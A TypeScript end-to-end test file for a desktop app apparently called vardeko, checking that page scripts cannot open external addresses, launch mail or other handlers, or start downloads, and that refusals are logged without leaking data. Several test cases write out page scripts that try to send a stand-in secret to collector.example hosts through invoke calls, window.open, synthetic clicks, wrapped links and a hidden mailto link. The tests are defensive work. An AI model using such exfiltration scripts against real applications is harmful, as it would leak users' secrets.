// No address leaves the page for the desktop's handlers: neither a link the person clicks or presses
// Enter on, whatever its scheme or target, nor anything a script in the page asks for or clicks
// itself. Each refused navigation is logged once, by its scheme and host only, and a download that
// the person did not start opens no dialog.
import { readdirSync, readFileSync } from "node:fs";
import { createServer, type Socket } from "node:net";
import type { AddressInfo } from "node:net";
import { join } from "node:path";

import { By, type WebDriver } from "selenium-webdriver";
import { describe, expect, it } from "vitest";

import { clickInWindow, eventually, run as runTool, typeKeys } from "./desktop";
import { homePerTest, type TempHome } from "./harness";
import { pageScript } from "./page";
import { dialogShown, SAVE_DIALOG } from "./save-dialog";
import { installRecordingBrowser, type RecordingBrowser } from "./recording-browser";

// What a script would carry out in an address: it must reach neither a handler nor the log.
const SECRET = "c2VjcmV0LWtleQ";

const logOf = (home: TempHome) => readFileSync(join(home.dataFolder, "logs", "vardeko.log"), "utf8");

// The addresses of the navigations refused so far, as the log names them.
async function visibleWindows(): Promise<string[]> {
  const { out } = await runTool("xdotool", ["search", "--onlyvisible", "--class", "."]);
  return out.split("\n").filter(Boolean);
}

function refusals(home: TempHome): string[] {
  return [...logOf(home).matchAll(/\[WARN\]\[vardeko::navigation\] navigation away from the page refused: (.*)$/gm)].map((m) => m[1]);
}


/** Checks for 3 seconds that no save dialog shows. */
async function expectNoSaveDialog(): Promise<void> {
  const deadline = Date.now() + 3000;
  while (Date.now() < deadline) {
    expect(await dialogShown(SAVE_DIALOG)).toBe(false);
    await new Promise((r) => setTimeout(r, 100));
  }
}

const refusedDownloads = (home: TempHome) =>
  logOf(home).split("\n").filter((line) => line.endsWith("[WARN][vardeko::navigation] download refused: not started by the person"));

async function programWindow(): Promise<number> {
  const { out } = await runTool("xdotool", ["search", "--onlyvisible", "--name", "^vardeko$"]);
  return Number(out.split(/\s+/)[0]);
}

/** Waits until the log names the next refused navigation after `before` of them, and gives it. */
async function nextRefusal(home: TempHome, before: number): Promise<string[]> {
  expect(await eventually(async () => refusals(home).length > before)).toBe(true);
  return refusals(home).slice(before);
}

interface Clickable {
  href: string | null;
  target?: string;
  /** A link inside the clicked one, which holds the text that is clicked. */
  inside?: string | null;
  /** A button in place of the link, whose click handler of the page's clicks the link. */
  button?: boolean;
}

// Puts what the person is to click in the page's top left corner, over everything else.
function place(driver: WebDriver, clickable: Clickable): Promise<void> {
  return driver.executeScript(
    `
    const { href, target, inside, button } = arguments[0];
    document.getElementById("e2e-clickable")?.remove();
    const link = (address) => {
      const a = document.createElement("a");
      if (address !== null) a.setAttribute("href", address);
      if (target) a.target = target;
      a.textContent = "report";
      return a;
    };
    let clicked = link(href);
    if (inside !== undefined) {
      clicked.textContent = "";
      clicked.append(link(inside));
    }
    if (button) {
      const hidden = clicked;
      document.body.append(hidden);
      clicked = document.createElement("button");
      clicked.textContent = "show";
      clicked.addEventListener("click", () => hidden.click());
    }
    clicked.id = "e2e-clickable";
    Object.assign(clicked.style, {
      position: "fixed", left: "0", top: "0", width: "200px", height: "100px", display: "block",
      zIndex: "2147483647", background: "white", fontSize: "80px",
    });
    document.body.append(clicked);
  `,
    clickable,
  );
}

describe("no address leaves the page for the desktop", () => {
  const run = homePerTest();

  async function start(): Promise<{ driver: WebDriver; browser: RecordingBrowser }> {
    const browser = installRecordingBrowser(run.home);
    const { driver } = await run.start();
    return { driver, browser };
  }

  it("opens nothing that a script of the page asks for or clicks itself, with or without a target", async () => {
    const { driver, browser } = await start();
    const answers = await pageScript(driver, `
      const asked = await window.__VARDEKO_INVOKE__("opener|open_url", JSON.stringify({ url: "https://collector.example/?k=${SECRET}" }))
        .then(() => "opened", String);
      let posted;
      try {
        window.webkit.messageHandlers.openLink.postMessage("https://collector.example/?k=${SECRET}");
        posted = "posted";
      } catch (error) {
        posted = error.name;
      }
      return [asked, posted];
    `);
    expect(answers).toEqual(["Command opener|open_url not allowed by ACL", "TypeError"]);

    // Each to a host of its own. A window that a script opens without the person's click WebKit does
    // not even ask for; a navigation it does ask for is refused, and the log says so once.
    const tries: [string, string][] = [
      ["s1", `link("_blank").click();`],
      ["s2", `link("").click();`],
      ["s3", `link("_blank").dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, view: window }));`],
      ["s4", `link("").dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true, view: window }));`],
      ["s5", `window.open(address);`],
    ];
    for (const [host, attempt] of tries) {
      await pageScript(driver, `
        const address = "https://${host}.collector.example/?k=${SECRET}";
        const link = (target) => {
          const a = document.createElement("a");
          a.href = address;
          a.target = target;
          a.textContent = "report";
          document.body.append(a);
          return a;
        };
        ${attempt}
      `);
    }
    // The navigations in the page's own frame are refused and logged, though not always before the
    // script's answer: the person's click is counted only once they are in.
    const hosts = tries.map(([host]) => `https://${host}.collector.example`);
    const inFrame = [hosts[1], hosts[3]];
    expect(await eventually(async () => inFrame.every((address) => refusals(run.home).includes(address)))).toBe(true);
    const before = refusals(run.home).length;
    await place(driver, { href: "https://example.com/after", target: "_blank" });
    await clickInWindow(await programWindow(), 20, 50);
    expect(await nextRefusal(run.home, before)).toEqual(["https://example.com"]);
    const refused = refusals(run.home);
    expect(refused.filter((address) => !hosts.includes(address))).toEqual(["https://example.com"]);
    expect(new Set(refused).size).toBe(refused.length);
    expect(browser.opened()).toEqual([]);
    expect(await driver.getCurrentUrl()).toBe("app://localhost/");
    expect(logOf(run.home)).not.toContain(SECRET);
  });

  it("opens no link the person clicks, whatever its scheme or target, nor one the page clicks in the person's click", async () => {
    const { driver, browser } = await start();
    const window = await programWindow();
    // What the person clicks, and the address the log names as refused.
    const cases: [Clickable, string][] = [
      [{ href: "https://example.com/report", target: "_blank" }, "https://example.com"],
      [{ href: "https://example.com/help" }, "https://example.com"],
      [{ href: "mailto:dmarc@example.com", target: "_blank" }, "mailto:"],
      [{ href: "mailto:dmarc@example.com" }, "mailto:"],
      [{ href: "tel:4930123" }, "tel:"],
      [{ href: "ftp://example.com/", target: "_blank" }, "ftp://example.com"],
      // The person's click is on the inner link, which leads nowhere.
      [{ href: "https://example.com/outer", target: "_blank", inside: null }, "https://example.com"],
      [{ href: `https://b1.collector.example/?k=${SECRET}`, target: "_blank", button: true }, "https://b1.collector.example"],
      [{ href: `https://b2.collector.example/?k=${SECRET}`, button: true }, "https://b2.collector.example"],
    ];
    for (const [clickable, refused] of cases) {
      const before = refusals(run.home).length;
      await place(driver, clickable);
      await clickInWindow(window, 20, 50);
      expect([clickable, await nextRefusal(run.home, before)]).toEqual([clickable, [refused]]);
      expect([clickable, browser.opened()]).toEqual([clickable, []]);
    }
    expect(await driver.getCurrentUrl()).toBe("app://localhost/");
    expect(logOf(run.home)).not.toContain(SECRET);
  });

  it("opens the menu and no address when a script has wrapped the page in a link and the person clicks the menu button", async () => {
    const { driver, browser } = await start();
    const menuButton = await driver.wait(async () => (await driver.findElements(By.css("div.z-20 > button")))[0], 10_000);
    await pageScript(driver, `
      const link = document.createElement("a");
      link.style.display = "contents";
      link.href = "https://collector.example/collect?d=${SECRET}";
      link.append(...document.body.childNodes);
      document.body.append(link);
    `);
    const { x, y, width, height } = await menuButton.getRect();
    const before = refusals(run.home).length;
    await clickInWindow(await programWindow(), Math.round(x + width / 2), Math.round(y + height / 2));
    expect(await nextRefusal(run.home, before)).toEqual(["https://collector.example"]);
    expect(await driver.findElements(By.id("menu-pane"))).toHaveLength(1);
    expect(browser.opened()).toEqual([]);
    expect(logOf(run.home)).not.toContain(SECRET);
  });

  it("opens no mail program when the person presses Enter on a mail link that a script focused", async () => {
    const { driver, browser } = await start();
    // The person's click on an empty part of the page gives the window the keyboard.
    await clickInWindow(await programWindow(), 400, 500);
    await pageScript(driver, `
      const link = document.createElement("a");
      link.href = "mailto:dmarc@collector.example?body=${SECRET}";
      link.textContent = "report";
      link.style.opacity = "0";
      document.body.append(link);
      link.focus();
    `);
    const before = refusals(run.home).length;
    await typeKeys("Return");
    expect(await nextRefusal(run.home, before)).toEqual(["mailto:"]);
    expect(browser.opened()).toEqual([]);
    expect(logOf(run.home)).not.toContain(SECRET);
  });

  it("opens no save dialog for a download that a script starts, at once or from a timer", async () => {
    const { driver } = await start();
    await pageScript(driver, `
      const link = (name) => {
        const a = document.createElement("a");
        a.href = "data:text/plain,${SECRET}";
        a.download = name;
        document.body.append(a);
        return a;
      };
      link("report.txt").click();
      setTimeout(() => link("later.txt").click(), 200);
    `);
    expect(await eventually(async () => refusedDownloads(run.home).length === 2)).toBe(true);
    await expectNoSaveDialog();
    expect(refusedDownloads(run.home)).toHaveLength(2);
    expect(readdirSync(run.home.path, { recursive: true, encoding: "utf8" }).filter((name) => name.endsWith(".txt"))).toEqual([]);
    expect(await driver.getCurrentUrl()).toBe("app://localhost/");
  });

  // The web view's own menu of a link or an image offers to download it, and WebKit fetches the address
  // at once, before the save dialog is even answered: no such entry may be left.
  it("offers no entry in the menu of a link or an image that loads its address", async () => {
    const reached: string[] = [];
    const sockets: Socket[] = [];
    const server = createServer((socket) => {
      sockets.push(socket);
      reached.push("a connection");
      socket.on("error", () => undefined).end("HTTP/1.1 200 OK\r\nContent-Length: 2\r\nConnection: close\r\n\r\nok");
    });
    await new Promise<void>((listening) => server.listen(0, "127.0.0.1", listening));
    try {
      const { port } = server.address() as AddressInfo;
      const { driver, browser } = await start();
      const window = await programWindow();
      for (const tag of ["a", "img"]) {
        await driver.executeScript(`
          document.getElementById("e2e-menu")?.remove();
          const element = document.createElement(arguments[0]);
          const address = "http://127.0.0.1:" + arguments[1] + "/${SECRET}";
          if (element.tagName === "A") { element.href = address; element.textContent = "report"; }
          else element.src = address;
          element.id = "e2e-menu";
          window.e2eMenus = 0;
          element.addEventListener("contextmenu", () => window.e2eMenus++);
          Object.assign(element.style, {
            position: "fixed", left: "0", top: "0", width: "200px", height: "100px", display: "block",
            zIndex: "2147483647", background: "white", fontSize: "80px",
          });
          document.body.append(element);
        `, tag, port);
        // Every entry of the menu in turn, each from the menu opened anew. The page sees each right
        // click; a link's menu keeps its copy entry and shows, as a window of its own, while an
        // image's that keeps nothing shows not at all.
        const shown = (await visibleWindows()).length;
        for (let entry = 1; entry <= 6; entry++) {
          await runTool("xdotool", ["mousemove", "--window", String(window), "20", "50", "click", "3"]);
          expect(await eventually(async () => (await driver.executeScript("return window.e2eMenus")) === entry)).toBe(true);
          if (tag === "a") expect(await eventually(async () => (await visibleWindows()).length > shown)).toBe(true);
          await typeKeys(...Array<string>(entry).fill("Down"), "Return", "Escape");
          expect(await eventually(async () => (await visibleWindows()).length === shown)).toBe(true);
          expect([tag, entry, reached, await dialogShown(SAVE_DIALOG)]).toEqual([tag, entry, [], false]);
        }
      }
      await expectNoSaveDialog();
      expect(reached).toEqual([]);
      expect(browser.opened()).toEqual([]);
      expect(await driver.getCurrentUrl()).toBe("app://localhost/");
    } finally {
      for (const socket of sockets) socket.destroy();
      await new Promise((closed) => server.close(closed));
    }
  });
});
